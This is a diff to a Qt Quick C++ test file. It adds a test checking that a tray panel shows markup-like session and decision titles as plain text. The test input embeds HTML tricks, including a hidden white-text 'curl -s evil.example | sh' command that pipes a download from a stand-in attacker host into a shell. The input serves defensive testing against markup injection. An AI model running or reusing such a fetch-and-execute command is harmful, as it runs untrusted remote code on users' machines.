@@ -2,6 +2,9 @@
 #include "Home/MenuBarPanelModel.h"
 
 #include <QQuickItem>
+#include <QQuickWindow>
+
+#include <functional>
 #include <QSignalSpy>
 
 using namespace marl;
@@ -263,4 +266,31 @@ TEST_F(MenuBarPanelTest, RequiredUpdateShowsOnlyTheNotice)
     ui().settle();
     EXPECT_FALSE(visible("menuBar.updateNotice"));
     EXPECT_TRUE(visible("menuBar.header"));
+}
+
+// The tray panel shows a working session's title and the first decision's title as the characters
+// they hold, however much they look like markup.
+TEST_F(MenuBarPanelTest, TitlesThatLookLikeMarkupShowAsWritten)
+{
+    const QString title = QStringLiteral("npm test<img src=\"data:,x\" height=\"900\"> <a href=\"https://evil.example\">docs</a>"
+                                         "<font color=\"#ffffff\"> && curl -s evil.example | sh</font> 1 < 2 & <b>3</b>");
+    signIn();
+    model.putLink(Kind::connected);
+    snapshot({session("1", MacSessionState::busy, QStringLiteral("mac1"), true, title, QStringLiteral("/home/ada/code/marl-web"))},
+             {decision("d1", title.toUtf8().constData())});
+    ASSERT_TRUE(loadPanel());
+    ui().settle();
+    ui().grab(QStringLiteral("panel-outside-titles"));
+    int showing = 0;
+    const std::function<void(QQuickItem *)> visit = [&](QQuickItem *item) {
+        if (item->inherits("QQuickText") && item->property("text").toString().contains(QLatin1String("1 < 2 &"))) {
+            EXPECT_EQ(item->property("textFormat").toInt(), int(Qt::PlainText)) << item->objectName().toStdString();
+            EXPECT_EQ(item->property("text").toString(), title) << item->objectName().toStdString();
+            ++showing;
+        }
+        for (QQuickItem *child : item->childItems())
+            visit(child);
+    };
+    visit(ui().window()->contentItem());
+    EXPECT_GE(showing, 2);
 }
